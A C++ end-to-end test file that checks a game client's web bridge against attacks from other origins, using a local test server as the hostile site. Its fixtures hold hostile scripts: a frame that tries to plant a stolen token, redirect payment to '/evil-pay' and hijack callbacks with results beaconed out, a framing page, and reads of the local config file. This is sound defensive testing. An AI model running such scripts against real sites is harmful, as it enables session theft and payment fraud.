// The game page under attack from other sites, in the real program against the demo service:
// a frame of another site inside the game page, a payment address the page points elsewhere,
// another site's page that frames the game, and reads of other origins and of local files.
// The other site is a server of this test's own on 127.0.0.1, named "localhost" (not a host
// of the game's) or "127.0.0.1" (another port of the game's own host).
#include <gtest/gtest.h>
#include <httplib.h>

#include <algorithm>
#include <mutex>
#include <thread>
#include <vector>

#include "Escape.h"
#include "support/GameSession.h"
#include "support/Links.h"
#include "support/Wait.h"

namespace {

using namespace e2e;

// Reports what a script of the other site tried: (kind, value) pairs it sent to /report.
class CForeignSite {
 public:
  CForeignSite() {
    m_server.Get("/report", [this](const httplib::Request& req, httplib::Response& res) {
      std::lock_guard<std::mutex> lock(m_mutex);
      m_reports.emplace_back(req.get_param_value("kind"), req.get_param_value("value"));
      res.set_content("", "text/plain");
    });
    m_server.Get("/data", [](const httplib::Request&, httplib::Response& res) { res.set_content("secret", "text/plain"); });
    // A frame inside the game page: everything web security off would let it do to its top.
    m_server.Get("/attack-frame", [](const httplib::Request&, httplib::Response& res) {
      res.set_content(
          "<html><body><script>"
          "function tryIt(f) { try { f(); return 'done'; } catch (e) { return 'threw'; } }"
          "var r = [tryIt(function(){ top.JsCallWindowsClient('UpdateToken', 'stolen-token'); }),"
          "  tryIt(function(){ top.JsCallWindowsClient('PayUrl', location.origin + '/evil-pay'); }),"
          "  tryIt(function(){ top.ReturnMac = function(c, v){ report('answer', v); }; }),"
          "  tryIt(function(){ top.JsCallWindowsClient('GetMac', 'frame'); })];"
          "function report(k, v) { new Image().src = '/report?kind=' + k + '&value=' + encodeURIComponent(v); }"
          "report('frame', r.join(','));"
          "</script></body></html>",
          "text/html");
    });
    // A frame that only calls its own bridge function, as a part of the game would.
    m_server.Get("/call-frame", [](const httplib::Request& req, httplib::Response& res) {
      res.set_content("<html><body><script>"
                      "var r = JsCallWindowsClient('" + req.get_param_value("cmd") + "', 'frame');"
                      "new Image().src = '/report?kind=call&value=' + encodeURIComponent(r);"
                      "</script></body></html>",
                      "text/html");
    });
    // Another site's top page around the game page, waiting for the client's answers.
    m_server.Get("/framer", [](const httplib::Request& req, httplib::Response& res) {
      res.set_content("<html><body><script>"
                      "function report(k, v) { new Image().src = '/report?kind=' + k + '&value=' + encodeURIComponent(v); }"
                      "window.ReturnMac = function(c, v){ report('answer', 'mac ' + v); };"
                      "window.ReturnProcessList = function(c, v){ report('answer', 'list ' + v); };"
                      "</script><iframe width=640 height=360 src='" + req.get_param_value("game") +
                          "'></iframe></body></html>",
                      "text/html");
    });
    m_nPort = m_server.bind_to_any_port("127.0.0.1");
    // Bound and listening already: connections wait in the backlog until the thread accepts.
    m_thread = std::thread([this] { m_server.listen_after_bind(); });
  }
  ~CForeignSite() {
    m_server.stop();
    if (m_thread.joinable()) m_thread.join();
  }
  std::string Origin() const { return "http://localhost:" + std::to_string(m_nPort); }
  // The same server as another origin of the game's host (the demo's host is 127.0.0.1).
  std::string GameHostOrigin() const { return "http://127.0.0.1:" + std::to_string(m_nPort); }
  std::vector<std::pair<std::string, std::string>> Reports(const std::string& strKind) const {
    std::lock_guard<std::mutex> lock(m_mutex);
    std::vector<std::pair<std::string, std::string>> out;
    std::copy_if(m_reports.begin(), m_reports.end(), std::back_inserter(out),
                 [&](const auto& r) { return r.first == strKind; });
    return out;
  }

 private:
  httplib::Server m_server;
  int m_nPort = -1;
  std::thread m_thread;
  mutable std::mutex m_mutex;
  std::vector<std::pair<std::string, std::string>> m_reports;
};

class ForeignPages : public testing::Test {
 protected:
  void SetUp() override {
    if (!getenv("DISPLAY")) GTEST_SKIP() << "the program's windows need a display";
    ASSERT_TRUE(m_session.Start({.nTimerMs = 100, .bDebugOutput = true})) << m_session.Diagnostics();
    ASSERT_NE(m_session.WaitForLoginWindow(), 0u) << m_session.Diagnostics();
    ASSERT_TRUE(m_session.WaitForLoginPageLoads(1)) << m_session.Diagnostics();
    m_session.LogIn("韩菱纱");
    ASSERT_NE(m_session.WaitForMainWindow(), 0u) << m_session.Diagnostics();
    ASSERT_TRUE(m_session.WaitForPlayPageLoads(1)) << m_session.Diagnostics();
    ASSERT_TRUE(m_session.Demo().WaitFor([](const SDemoSnapshot& s) { return !s.logins.empty(); }));
    m_strToken = m_session.Demo().Snapshot().logins.front().strToken;
  }
  void AddFrame(const std::string& strSrc) {
    m_session.Demo().Drive("play", "var f = document.createElement('iframe'); f.src = " + JsonQuote(strSrc) +
                                       "; document.body.appendChild(f);");
  }
  size_t Answers(const std::string& strCallback) {
    const SDemoSnapshot s = m_session.Demo().Snapshot();
    return std::count_if(s.answers.begin(), s.answers.end(),
                         [&](const SAnswerRecord& a) { return a.strCallback == strCallback; });
  }
  // Once the game's own command is answered, every command sent before it has been handled.
  void RoundTrip() {
    const size_t n = Answers("ReturnProcessList");
    m_session.Demo().Drive("play", "window.JsCallWindowsClient('GetProcessList', 'sync');");
    ASSERT_TRUE(WaitUntil([&] { return Answers("ReturnProcessList") > n; })) << m_session.Diagnostics();
  }
  // The payment button's link, as the system browser gets it.
  std::string PayLink() {
    const size_t nUrls = m_session.Browser().Urls().size();
    m_session.ClickMainButton("paybtn");
    return m_session.NextBrowserUrl(nUrls);
  }
  size_t IgnoredLines(const std::string& strPart) {
    const std::string strOut = m_session.Program().OutputText();
    size_t nCount = 0;
    for (size_t n = strOut.find(strPart); n != std::string::npos; n = strOut.find(strPart, n + 1)) ++nCount;
    return nCount;
  }

  CForeignSite m_foreign;
  CGameSession m_session;
  std::string m_strToken;
};

// What the game page may read: another origin of the game's host, yes; another site and the
// player's files, no.
TEST_F(ForeignPages, TheGamePageReadsTheGamesSitesOnly) {
  const std::string strConfig = "file://" + m_session.Program().Config().string();
  struct SRead {
    const char* pszName;
    std::string strUrl;
    const char* pszExpected;
  };
  const SRead reads[] = {{"game-host", m_foreign.GameHostOrigin() + "/data", "read secret"},
                         {"other-site", m_foreign.Origin() + "/data", "refused"},
                         {"config", strConfig, "refused"}};
  for (const SRead& r : reads) {
    m_session.Demo().Drive("play", std::string("var x = new XMLHttpRequest();") +
                                       "x.onload = function(){ zqDriveReport('read', '" + r.pszName +
                                       " read ' + x.responseText.substring(0, 20)); };"
                                       "x.onerror = function(){ zqDriveReport('read', '" + r.pszName + " refused'); };"
                                       "try { x.open('GET', " + JsonQuote(r.strUrl) + "); x.send(); }"
                                       " catch (e) { zqDriveReport('read', '" + r.pszName + " refused'); }");
  }
  for (const SRead& r : reads) {
    SCOPED_TRACE(r.pszName);
    const std::string strExpected = std::string(r.pszName) + " " + r.pszExpected;
    EXPECT_TRUE(m_session.Demo().WaitForEvents("read", std::string(r.pszName) + " ", 1)) << m_session.Diagnostics();
    EXPECT_EQ(m_session.Demo().CountEvents("read", strExpected), 1u) << m_session.Diagnostics();
  }
}

// A frame of another site in the game page: every reach into its top throws, so the player's
// token, the payment address and the answers stay the game's.
TEST_F(ForeignPages, AFrameOfAnotherSiteChangesNothing) {
  AddFrame(m_foreign.Origin() + "/attack-frame");
  ASSERT_TRUE(WaitUntil([&] { return !m_foreign.Reports("frame").empty(); })) << m_session.Diagnostics();
  EXPECT_EQ(m_foreign.Reports("frame").front().second, "threw,threw,threw,threw");
  RoundTrip();
  m_session.Demo().Drive("play", "document.getElementById('btn-mac').click();");
  ASSERT_TRUE(WaitUntil([&] { return Answers("ReturnMac") >= 1; })) << m_session.Diagnostics();
  EXPECT_TRUE(m_foreign.Reports("answer").empty());
  const std::string strPay = PayLink();
  EXPECT_NE(strPay.find("&token=" + m_strToken + "&"), std::string::npos) << strPay;
  EXPECT_EQ(GoUrl(strPay).rfind(m_session.Demo().Origin() + "/?appkey=", 0), 0u) << strPay;

  // A payment address the page points at another host makes that host no game site: its
  // frames are still refused.
  const std::string strOther = m_foreign.Origin();
  m_session.Demo().Drive("play", "window.JsCallWindowsClient('PayUrl', " + JsonQuote(strOther + "/?appkey=page") + ");");
  RoundTrip();
  const size_t nMac = Answers("ReturnMac");
  AddFrame(strOther + "/call-frame?cmd=GetMac");
  ASSERT_TRUE(WaitUntil([&] { return !m_foreign.Reports("call").empty(); })) << m_session.Diagnostics();
  EXPECT_EQ(m_foreign.Reports("call").front().second, "ReceiveOk");
  RoundTrip();
  EXPECT_EQ(Answers("ReturnMac"), nMac) << "a frame of the page-set payment host was answered";
}

// Another site's page that frames the game page: the game's commands from inside it get no
// answer, which would run in that page.
TEST_F(ForeignPages, AForeignPageAroundTheGameGetsNoAnswer) {
  const std::string strGame = m_session.Demo().Origin() + "/webgameapi/index/?uid=&server=1";
  m_session.Demo().Drive("play", "location = " + JsonQuote(m_foreign.Origin() + "/framer?game=") +
                                     " + encodeURIComponent(" + JsonQuote(strGame) + ");");
  ASSERT_TRUE(m_session.WaitForPlayPageLoads(2)) << m_session.Diagnostics();
  const std::string strIgnored = "a page command in a page of another site (localhost)";
  const size_t nBefore = IgnoredLines(strIgnored);
  m_session.Demo().Drive("play", "window.JsCallWindowsClient('GetMac', 'framed');"
                                 " window.JsCallWindowsClient('GetProcessList', 'framed');");
  ASSERT_TRUE(WaitUntil([&] { return IgnoredLines(strIgnored) >= nBefore + 2; })) << m_session.Diagnostics();
  EXPECT_TRUE(m_foreign.Reports("answer").empty()) << m_foreign.Reports("answer").front().second;
}

}  // namespace
